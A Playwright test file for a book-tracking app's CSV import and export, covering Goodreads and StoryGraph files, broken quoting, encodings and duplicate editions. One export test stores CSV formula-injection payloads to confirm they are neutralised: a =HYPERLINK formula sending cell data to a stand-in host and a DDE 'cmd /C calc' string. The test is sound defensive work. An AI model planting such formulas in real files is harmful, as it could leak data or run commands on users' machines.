import { readFileSync } from 'node:fs'
import Papa from 'papaparse'
import { expect, test } from '@playwright/test'
import { CsvSection, GOODREADS_COLUMNS, goodreadsFile, storygraphFile } from './pages/CsvSection'
import { confirmation } from './pages/confirmation'

test.describe.configure({ timeout: 90_000 })

const SALEMS_LOT = ['9780450031069', '9780385516488']

// `as const` keeps each entry a pair of a name and a function; without it, `build` would have the
// type string or function and could not be called.
for (const [name, build] of [['Goodreads', goodreadsFile], ['StoryGraph', storygraphFile]] as const) {
  test(`a 2,000-book ${name} export with two editions of one book stores all 2,000`, async ({ page }) => {
    const file = build(2000)
    // Checks the test's own data first: both ISBNs must be in the file under the same title, or
    // the test would pass without two editions in it.
    expect(SALEMS_LOT.map((isbn) => file.titles[file.isbns.indexOf(isbn)])).toEqual(["'Salem's Lot", "'Salem's Lot"])
    const csv = new CsvSection(page)
    await csv.openScreen()
    await csv.chooseFile(`${name.toLowerCase()}_export.csv`, file.csv)
    await expect(csv.dialog).toContainText(`${name} export`)
    await expect(csv.figure('csv_preview_found')).toHaveText('2,000')
    await expect(csv.figure('csv_preview_duplicates')).toHaveText('0')
    // Books that share a title but have different ISBNs may count neither as already stored nor as
    // repeated within the file.
    await expect(csv.figure('csv_preview_repeats')).toHaveText('0')
    await csv.dialog.getByRole('button', { name: 'Import books (2,000)' }).click()
    await expect(csv.dialog.getByRole('status')).toHaveText('Books imported: 2,000. Open your lists to see them.')
    const keys = await page.evaluate(async () => (await window.shelfwise!.bookHelper.getBookKeys()).map((row) => [row.title, row.isbn]))
    expect(keys).toHaveLength(2000)
    // Both sides are sorted because the order in which the keys come back does not matter, only
    // that each edition kept its own ISBN.
    expect(keys.filter(([title]) => title === "'Salem's Lot").map(([, isbn]) => isbn).sort()).toEqual([...SALEMS_LOT].sort())
  })
}

/** A 2,000-book export cut down to columns that need no quoting, so that no later quote can close a broken one. */
function unquotedFile(): string[] {
  const file = goodreadsFile(2000)
  // Commas and quotation marks become semicolons, so 'A, B' turns into 'A; B' and every row keeps
  // its four columns without quoting.
  const rows = file.titles.map((title, i) => [title.replace(/[",]/g, ';'), file.authors[i].replace(/[",]/g, ';'), file.isbns[i], 'read'].join(','))
  return ['Title,Author,ISBN13,Exclusive Shelf', ...rows]
}

test('a quotation mark that never closes on row 11 is shown with what it costs, and nothing is stored until the reader agrees', async ({ page }) => {
  const lines = unquotedFile()
  lines[11] = '"Unclosed title,Some One,,read'
  const text = lines.join('\r\n')
  // Counted in UTF-8 bytes and not in characters, since a letter such as é takes two. The measure
  // starts at the broken line and includes the line breaks between the lost rows.
  const rest = new TextEncoder().encode(lines.slice(11).join('\r\n')).length
  // Kilobytes of 1,000 bytes with at most one decimal: 123,456 bytes would read '123.5 kB'.
  const size = new Intl.NumberFormat('en', { style: 'unit', unit: 'kilobyte', unitDisplay: 'short', maximumFractionDigits: 1 }).format(rest / 1000)

  const csv = new CsvSection(page)
  await csv.openScreen()
  await csv.chooseFile('goodreads_library_export.csv', text)
  const warning = csv.dialog.getByRole('alert')
  await expect(warning).toContainText(`A quotation mark on line 12 never closes, so lines 12 to 2,001 (${size}) were read as one row and cannot be imported.`)
  await expect(csv.figure('csv_preview_found')).toHaveText('10')
  await expect(csv.dialog.locator('.csv-dialog__unreadable li')).toHaveText(['Row 12: quotation marks do not close'])
  // The plain import button must be absent, so a reader cannot accept the loss by pressing the
  // usual one.
  await expect(csv.dialog.getByRole('button', { name: 'Import books (10)', exact: true })).toHaveCount(0)
  await csv.dialog.getByRole('button', { name: 'Cancel' }).click()
  await expect(csv.dialog).toBeHidden()
  expect(await page.evaluate(async () => (await window.shelfwise!.bookHelper.getBookKeys()).length)).toBe(0)

  // The same text is chosen again after cancelling, so the two answers to the warning are tried on
  // identical input.
  await csv.chooseFile('goodreads_library_export.csv', text)
  await csv.dialog.getByRole('button', { name: 'Import anyway (10)' }).click()
  await expect(csv.dialog.getByRole('status')).toHaveText('Books imported: 10. Open your lists to see them.')
  expect(await page.evaluate(async () => (await window.shelfwise!.bookHelper.getBookKeys()).length)).toBe(10)
})

test('in a full Goodreads export, a title whose quote does not close is named with the line it ran into', async ({ page }) => {
  const lines = goodreadsFile(2000).csv.split('\r\n')
  // The title's closing quote is lost; the next quote, on line 13, closes it.
  lines[11] = `99999,"Unclosed title,Some One${','.repeat(21)}`
  const csv = new CsvSection(page)
  await csv.openScreen()
  await csv.chooseFile('goodreads_library_export.csv', lines.join('\r\n'))
  await expect(csv.dialog.getByRole('alert')).toContainText('A quotation mark on line 12 never closes, so lines 12 to 13 (201 bytes) were read as one row')
  // The broken row takes the following one with it, so two of the 2,000 books cannot be read and
  // 1,998 remain.
  await expect(csv.figure('csv_preview_found')).toHaveText('1,998')
  await expect(csv.dialog.getByRole('button', { name: 'Import anyway (1,998)' })).toBeVisible()
})

test('an export writes formulas as text, says that covers stay out, and imports back with every field', async ({ page, browser }) => {
  const csv = new CsvSection(page)
  await csv.openScreen()
  await page.evaluate(async () => {
    const { bookHelper, records } = window.shelfwise!
    const add = async (fields: Record<string, unknown>, authors: string[], notes: string[]) => {
      const book = Object.assign(records.Books.emptyBook((fields.inWhishList as number) ?? 0), fields)
      // The note texts are stored exactly as given, including the ones that begin with an equals
      // sign or a tab. Only the export may change how they are written.
      const list = notes.map((content) => Object.assign(new records.Notes(), { content, creationDate: 1 }))
      await bookHelper.insertBook(book, authors.map((name) => new records.Authors(undefined, name)), new records.Pictures(), list)
    }
    await add(
      {
        title: '=HYPERLINK("http://example.invalid/?q="&B2,"Open")',
        isbn: '9780765326355',
        readStatus: 2,
        rating: 4.5,
        pages: 1007,
        startDate: new Date(2023, 0, 2, 21, 15).getTime(),
        endDate: new Date(2023, 1, 3).getTime(),
        serie: 'Saga',
        volume: '2',
        bookGenre: 'Space opera',
        trama: '+cmd|\' /C calc\'!A0',
        synopsis: 'A synopsis, "quoted".',
        notes: '=IMPORTXML(A1,"//a")',
        bookTypeLabel: 'Hardcover',
        publishYear: '2010',
        bookTagName: '-2+3+4',
      },
      ['@SUM(1+1)', 'Le Guin, Ursula'],
      ['=IMPORTXML(A1,"//a")', '\t=1+1', 'plain'],
    )
    await add({ title: 'Wanted', inWhishList: 1, bookTypeLabel: 'book_type_audio' }, ['Someone'], [])
  })
  // Holds the formulas in their raw form, so the comparison at the end fails if the import leaves
  // the protecting quote in a field.
  const before = await csv.catalogue()

  const download = page.waitForEvent('download')
  await csv.exportButton.click()
  await expect(csv.top.getByRole('status')).toContainText('Covers are not part of a CSV file; a backup keeps them.')
  const content = readFileSync((await (await download).path())!)
  expect([...content.subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf])
  const text = content.toString('utf8')
  // Opened as text: every formula behind a quote, the ISBN in Goodreads' ="…" wrapper.
  expect(text).toContain(`"'=HYPERLINK(""http://example.invalid/?q=""&B2,""Open"")"`)
  expect(text).toContain("'@SUM(1+1)")
  expect(text).toContain('"=""9780765326355"""')
  // Decoding keeps the byte order mark as one character at the front, so it is cut off before
  // parsing; otherwise it would stick to the first column name.
  const cells = Papa.parse<string[]>(text.slice(1), { skipEmptyLines: true }).data.flat()
  expect(cells.filter((cell) => /^[=+\-@\t\r]/.test(cell) && !/^="[\dX]*"$/.test(cell))).toEqual([])

  const empty = await browser.newContext()
  const other = new CsvSection(await empty.newPage())
  await other.openScreen()
  await other.chooseFile('shelfwise_export.csv', content)
  await other.dialog.getByRole('button', { name: 'Import books (2)' }).click()
  await expect(other.dialog.getByRole('status')).toHaveText('Books imported: 2. Open your lists to see them.')
  expect(await other.catalogue()).toEqual(before)
  await empty.close()
})

test('a Latin-1 file is read as Western European text and says so; a file that is no text is refused', async ({ page }) => {
  const csv = new CsvSection(page)
  await csv.openScreen()
  await csv.chooseFile('latin1.csv', Buffer.from('Title,Author,Exclusive Shelf\r\nCafé Müller,José Saramago,read\r\n', 'latin1'))
  await expect(csv.dialog).toContainText('This file is not in UTF-8, so it was read as Western European text (Windows\u20111252).')
  await expect(csv.dialog.locator('.csv-dialog__title')).toHaveText(['Café Müller'])
  await csv.dialog.getByRole('button', { name: 'Cancel' }).click()
  await expect(csv.dialog).toBeHidden()

  await csv.chooseFile('cover.csv', Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 0x0d]))
  await expect(confirmation(page)).toContainText('This file cannot be read as text. Export it again as CSV in UTF-8 and choose that file.')
})

test('a Goodreads export whose lines end CRLF, LF, CR, CRLF and LF in turn imports every row, keeping a review on two lines', async ({ page }) => {
  const file = goodreadsFile(4)
  const [header, ...rows] = Papa.parse<string[]>(file.csv, { skipEmptyLines: true }).data
  rows[2][GOODREADS_COLUMNS.indexOf('My Review')] = 'Loved it.\r\nWould read again.'
  const text = [header, ...rows].map((row, i) => Papa.unparse([row]) + ['\r\n', '\n', '\r', '\r\n', '\n'][i]).join('')
  const csv = new CsvSection(page)
  await csv.openScreen()
  await csv.chooseFile('goodreads_library_export.csv', text)
  await expect(csv.figure('csv_preview_found')).toHaveText('4')
  await expect(csv.figure('csv_preview_unreadable')).toHaveText('0')
  await csv.dialog.getByRole('button', { name: 'Import books (4)' }).click()
  await expect(csv.dialog.getByRole('status')).toHaveText('Books imported: 4. Open your lists to see them.')
  const stored = await page.evaluate(async () => {
    const entries = await window.shelfwise!.bookHelper.selectCatalogue()
    return { titles: entries.map((entry) => entry.book.title).sort(), notes: entries.flatMap((entry) => entry.notes.map((note) => note.content)) }
  })
  expect(stored.titles).toEqual([...file.titles].sort())
  expect(stored.notes).toContain('Loved it.\r\nWould read again.')
})

test(`books on a shelf of the reader’s own go to the library with the shelf as their tag; only "to-read" goes to the wish list`, async ({ page }) => {
  const file = goodreadsFile(6)
  const [header, ...rows] = Papa.parse<string[]>(file.csv, { skipEmptyLines: true }).data
  const column = (name: string) => GOODREADS_COLUMNS.indexOf(name)
  const shelves = ['to-read', 'abandoned', 'read', 'abandoned', 'currently-reading', 'to-read']
  rows.forEach((row, i) => {
    row[column('Exclusive Shelf')] = shelves[i]
    row[column('Bookshelves')] = shelves[i]
    row[column('Bookshelves with positions')] = ''
    row[column('Owned Copies')] = '0'
  })
  const csv = new CsvSection(page)
  await csv.openScreen()
  await csv.chooseFile('goodreads_library_export.csv', Papa.unparse([header, ...rows]))
  await expect(csv.figure('csv_preview_to_library')).toHaveText('4')
  await expect(csv.figure('csv_preview_to_wish_list')).toHaveText('2')
  await csv.dialog.getByRole('button', { name: 'Import books (6)' }).click()
  await expect(csv.dialog.getByRole('status')).toHaveText('Books imported: 6. Open your lists to see them.')
  const stored = await page.evaluate(async () =>
    (await window.shelfwise!.bookHelper.selectCatalogue()).map(({ book }) => ({ title: book.title, wish: book.inWhishList, tag: book.bookTagName ?? null })),
  )
  const abandoned = rows.flatMap((row, i) => (shelves[i] === 'abandoned' ? [row[column('Title')]] : []))
  expect(stored.filter((book) => book.tag === 'abandoned').map((book) => [book.title, book.wish]).sort()).toEqual(abandoned.map((title) => [title, 0]).sort())
  expect(stored.filter((book) => book.wish === 1)).toHaveLength(2)
})

test('two editions of "1984" without ISBN, each with its own Goodreads Book Id, are both imported; a row repeated with its id is taken once', async ({ page }) => {
  const file = goodreadsFile(4)
  const [header, ...rows] = Papa.parse<string[]>(file.csv, { skipEmptyLines: true }).data
  const column = (name: string) => GOODREADS_COLUMNS.indexOf(name)
  const edition = (row: string[], id: string, binding: string, added: string) => {
    row[column('Book Id')] = id
    row[column('Title')] = '1984'
    row[column('Author')] = 'George Orwell'
    row[column('ISBN')] = '=""'
    row[column('ISBN13')] = '=""'
    row[column('Binding')] = binding
    row[column('Exclusive Shelf')] = 'read'
    row[column('Date Added')] = added
  }
  edition(rows[0], '40961427', 'Kindle Edition', '2021/05/02')
  edition(rows[1], '5470', 'Mass Market Paperback', '2015/03/01')
  const csv = new CsvSection(page)
  await csv.openScreen()
  await csv.chooseFile('goodreads_library_export.csv', Papa.unparse([header, ...rows, rows[2]]))
  await expect(csv.figure('csv_preview_found')).toHaveText('5')
  await expect(csv.figure('csv_preview_repeats')).toHaveText('1')
  await csv.dialog.getByRole('button', { name: 'Import books (4)' }).click()
  await expect(csv.dialog.getByRole('status')).toHaveText('Books imported: 4. Open your lists to see them.')
  const stored = await page.evaluate(async () =>
    (await window.shelfwise!.bookHelper.selectCatalogue()).filter(({ book }) => book.title === '1984').map(({ book }) => book.bookTypeLabel),
  )
  expect(stored.sort()).toEqual(['Mass Market Paperback', 'book_type_electronicBook'])
})
